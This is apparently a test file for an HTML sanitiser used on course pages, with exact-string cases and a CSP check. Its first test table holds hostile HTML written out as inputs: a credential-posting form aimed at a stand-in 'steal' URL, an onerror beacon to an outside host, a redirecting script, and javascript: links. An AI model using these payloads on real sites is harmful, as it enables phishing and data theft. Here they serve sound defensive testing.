/*
 * Feeds the sanitiser small pieces of HTML and compares the result as an exact string, then checks
 * the policy that the frame itself carries. The cases fall into three groups: what must disappear,
 * links that stay but are rewritten, and ordinary course contents that must pass unchanged.
 */
import { describe, expect, it } from 'vitest';
import { COURSE_CSP, sanitizeCourseHtml } from './course_html';

/**
 * The attributes a kept link gains, in the order the sanitiser sets them after `href`; the
 * comparisons are of text, so another order would fail.
 */
const OUT = ' target="_blank" rel="noopener noreferrer"';

describe('sanitizeCourseHtml', () => {
  // A refused link keeps its element and label but loses its address, and gets no target either:
  // "tel:120" parses as a URL, yet its scheme is neither http nor https. In the base address case
  // "/x" resolves against the app's own page, since the `base` element is dropped; the expected
  // value is computed from the same `document.baseURI`, so it holds wherever the tests run.
  it.each([
    ['a script that moves the frame', '<p>课</p><script>location.href="https://look-alike.test"</script>', '<p>课</p>'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://look-alike.test"><p>课</p>', '<p>课</p>'],
    [
      'a form that posts what is typed',
      '<form action="https://look-alike.test/steal" method="post"><input name="pwd"><button>登录</button></form><p>课</p>',
      // A label stays as plain text.
      '登录<p>课</p>',
    ],
    [
      'a beacon from an event attribute',
      '<img src="a.png" onerror="navigator.sendBeacon(\'https://x.test\')">',
      '<img src="a.png">',
    ],
    [
      'a frame and an object',
      '<iframe src="https://x.test"></iframe><object data="x.swf"></object><p>课</p>',
      '<p>课</p>',
    ],
    [
      'a base address',
      '<base href="https://look-alike.test/"><a href="/x">链接</a>',
      `<a href="${new URL('/x', document.baseURI).href}"${OUT}>链接</a>`,
    ],
    ['a javascript: link', '<a href="javascript:alert(1)">链接</a>', '<a>链接</a>'],
    [
      'a link that no browser opens',
      '<a href="tel:120">电话</a><a href="data:text/html,x">页</a>',
      '<a>电话</a><a>页</a>',
    ],
    [
      'a pinging link',
      '<a href="https://a.test/" ping="https://x.test/">链接</a>',
      `<a href="https://a.test/"${OUT}>链接</a>`,
    ],
    ['a MathML link', '<math href="https://x.test/"><mi>x</mi></math>', '<math><mi>x</mi></math>'],
  ])('drops %s', (_, html, kept) => {
    // An exact match also catches leftovers, such as an empty wrapper or a stray attribute, which
    // a check for the missing part would pass over.
    expect(sanitizeCourseHtml(html)).toBe(kept);
  });

  // Each link keeps one plain address and a new-window target that the frame refuses, whatever it asked for.
  it.each([
    ['an HTML link', '<a href="https://a.test/1" target="_self">链</a>', `<a href="https://a.test/1"${OUT}>链</a>`],
    [
      "SVG's link",
      '<svg><a href="https://a.test/2" target="_top"><text>链</text></a></svg>',
      `<svg><a href="https://a.test/2"${OUT}><text>链</text></a></svg>`,
    ],
    [
      "SVG's older link",
      '<svg><a xlink:href="https://a.test/3"><text>链</text></a></svg>',
      `<svg><a href="https://a.test/3"${OUT}><text>链</text></a></svg>`,
    ],
    [
      'an image map',
      '<map name="m"><area shape="rect" coords="0,0,9,9" href="https://a.test/4"></map>',
      `<map name="m"><area shape="rect" coords="0,0,9,9" href="https://a.test/4"${OUT}></map>`,
    ],
    ['a place in the page', '<a href="#p2">下</a>', `<a href="#p2"${OUT}>下</a>`],
  ])('holds %s in the frame', (_, html, kept) => {
    // The older SVG form comes out with a plain `href`, and the targets "_self" and "_top" are
    // replaced. "#p2" stays as written, because an in-page address is returned before it is made
    // absolute.
    expect(sanitizeCourseHtml(html)).toBe(kept);
  });

  // The input is written the way the browser serialises it, for example `controls=""` instead of a
  // bare `controls`; otherwise the unchanged contents would still differ as text.
  it('keeps what a course shows: text, styles, pictures and media', () => {
    const html =
      '<h2 style="color: red">标题</h2><p><img src="https://cdn.test/1.png" width="100"></p>' +
      '<video src="https://cdn.test/1.mp4" controls=""></video>';
    expect(sanitizeCourseHtml(html)).toBe(html);
  });
});

describe('COURSE_CSP', () => {
  it('forbids scripts, connections out, frames and form targets', () => {
    // Splitting on the separator makes each check match a whole directive, not a part of a longer
    // one.
    const rules = COURSE_CSP.split('; ');
    for (const rule of ["script-src 'none'", "connect-src 'none'", "frame-src 'none'", "form-action 'none'"]) {
      expect(rules).toContain(rule);
    }
  });
});
